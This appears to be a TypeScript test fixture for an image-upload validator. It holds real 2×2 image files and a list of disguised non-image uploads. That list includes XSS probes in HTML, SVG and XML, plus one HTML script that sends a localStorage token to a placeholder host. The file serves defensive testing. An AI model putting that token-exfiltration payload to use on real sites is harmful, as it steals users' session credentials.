/** Real 2×2 pictures of each kind an upload may be (drawn in a browser, metadata left out). */
const base64 = (text: string) => Buffer.from(text, 'base64');

/**
 * Each value is the complete file as a Buffer, decoded once when the module loads, so every test
 * that imports it shares the same bytes and must copy them before changing any. The keys are short
 * names such as `jpeg`, not MIME types like `image/jpeg`. Edit the base64 texts with care: Node
 * skips characters outside the alphabet instead of throwing, so a damaged string loads without an
 * error and only shows up later as a picture with wrong bytes.
 */
export const PICTURES = {
  png: base64('iVBORw0KGgoAAAANSUhEUgAAAAIAAAACCAIAAAD91JpzAAAAEElEQVR42mO4oKAARAwQCgAgjgRBucgFBgAAAABJRU5ErkJggg=='),
  jpeg: base64(
    '/9j/4AAQSkZJRgABAQAAAQABAAD/2wBDAAYEBQYFBAYGBQYHBwYIChAKCgkJChQODwwQFxQYGBcUFhYaHSUfGhsjHBYWICwgIyYnKSopGR8tMC0oMCUoKSj/2wBDAQcHBwoIChMKChMoGhYaKCgoKCgoKCgoKCgoKCgoKCgoKCgoKCgoKCgoKCgoKCgoKCgoKCgoKCgoKCgoKCgoKCj/wAARCAACAAIDASIAAhEBAxEB/8QAFQABAQAAAAAAAAAAAAAAAAAAAAb/xAAUEAEAAAAAAAAAAAAAAAAAAAAA/8QAFQEBAQAAAAAAAAAAAAAAAAAABgf/xAAUEQEAAAAAAAAAAAAAAAAAAAAA/9oADAMBAAIRAxEAPwCLANk3f//Z',
  ),
  gif: base64('R0lGODlhAgACAIAAAAB2rP///yH5BAAAAAAALAAAAAACAAIAAAIChF8AOw=='),
  webp: base64('UklGRjwAAABXRUJQVlA4IDAAAADQAQCdASoCAAIAAUAmJaACdLoB+AADsAD+8Gyv/ziWOp3d2f/2M356P56P9QwAAAA='),
};

/** Files that are no pictures, whatever they are declared as. */
export const NOT_PICTURES: [string, string, Buffer][] = [
  ['an HTML page declared text/html', 'text/html', Buffer.from('<!doctype html><script>fetch("//x.example/?t="+localStorage.getItem("token"))</script>')],
  ['an HTML page declared image/png', 'image/png', Buffer.from('<html><body onload="alert(1)"></body></html>')],
  ['an SVG with a script', 'image/svg+xml', Buffer.from('<svg xmlns="http://www.w3.org/2000/svg"><script>alert(document.domain)</script></svg>')],
  ['an XML document', 'application/octet-stream', Buffer.from('<?xml version="1.0"?><svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"/>')],
  ['plain text', 'application/octet-stream', Buffer.from('just some words')],
  ['a RIFF file that is not WebP', 'application/octet-stream', Buffer.from('RIFF\x10\x00\x00\x00WAVEfmt ')],
  ['a PNG signature cut short', 'application/octet-stream', Buffer.from([0x89, 0x50, 0x4e, 0x47])],
];
